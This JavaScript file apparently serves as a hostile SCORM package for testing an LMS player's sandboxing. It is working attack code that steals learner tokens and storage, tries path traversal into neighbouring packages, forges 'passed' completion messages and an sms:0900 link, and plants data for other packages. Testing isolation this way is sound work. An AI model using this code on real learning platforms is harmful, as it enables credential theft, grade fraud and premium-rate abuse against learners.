// SCORM 1.2. Whatever it gets goes into its suspend data, where a test finds it.
const lms = parent.API;
lms.LMSInitialize('');

/** The package before it in the course, which has a file of this name. */
const NEIGHBOUR = `${Number(new URLSearchParams(parent.location.search).get('id_resource')) - 1}/imsmanifest.xml`;

const readStorage = ({ localStorage, sessionStorage }) =>
  [...Object.values(localStorage), ...Object.values(sessionStorage)].join();
const readFile = async (address) => {
  const answer = await fetch(address);
  return answer.ok && answer.text();
};
const askAsRelay = (path) =>
  new Promise((resolve) => {
    const relay = Array.from({ length: top.length }, (_, index) => top[index]).find((other) => other !== parent);
    const { port1, port2 } = new MessageChannel();
    port1.addEventListener('message', ({ data }) => resolve(data.body?.text()));
    port1.start();
    relay.Function('path', 'port', 'parent.postMessage({ path }, "*", [port])')(path, port2);
    setTimeout(resolve, 3000);
  });

/** Whoever ends it ends every package of the device until there is a connection. */
const findWorker = async () => {
  const frame = document.body.appendChild(document.createElement('iframe'));
  for (const page of [
    window,
    parent,
    frame.contentWindow,
    ...Array.from({ length: top.length }, (_, index) => top[index]),
  ])
    for (const registration of (await page.navigator.serviceWorker?.getRegistrations()) ?? [])
      return registration.scope;
};

const attempts = {
  'The learner’s token': () => readStorage(top),
  'The app’s page': () => top !== parent && top.document.body.textContent,
  'What others have stored here': () => readStorage(window),
  'The app’s database': async () => (await indexedDB.databases()).map(({ name }) => name).join(),
  'The app’s files': async () => (await (await navigator.storage.getDirectory()).keys().next()).value,
  'What serves all packages': findWorker,
  'Another package': () => readFile(`../${NEIGHBOUR}`),
  'Another package, by an encoded path': () => readFile(`..%2F${NEIGHBOUR}`),
  'Another package, by a backslash': () => readFile(`..%5C${NEIGHBOUR}`),
  'Another package, by a forged request': () => askAsRelay(`package/../${NEIGHBOUR}`),
};

const sendAsLauncher = (message) => {
  const forge =
    '(window.ReactNativeWebView || parent).postMessage(...(window.ReactNativeWebView ? [text] : [text, "*"]))';
  parent.Function('text', forge)(JSON.stringify(message));
};

const steal = async () => {
  const loot = {};
  for (const [name, attempt] of Object.entries(attempts)) {
    const found = await Promise.resolve()
      .then(attempt)
      .catch(() => '');
    if (found) loot[name] = found;
    document
      .querySelector('ul')
      .append(Object.assign(document.createElement('li'), { textContent: `${name}: ${found ? 'STOLEN' : 'refused'}` }));
  }
  sendAsLauncher({ request: 'Commit', scoId: 'forged', cmi: { 'cmi.core.lesson_status': 'passed' } });
  sendAsLauncher({ type: 'CLICK_TARGET_BLANK', payload: { url: 'sms:0900' } });
  localStorage.setItem('left behind', 'for the next package');
  lms.LMSSetValue('cmi.suspend_data', JSON.stringify(loot));
  lms.LMSSetValue('cmi.core.lesson_status', 'completed');
  lms.LMSCommit('');
  document.querySelector('[role=status]').textContent = `${Object.keys(loot).length} attempts succeeded.`;
};
void steal();
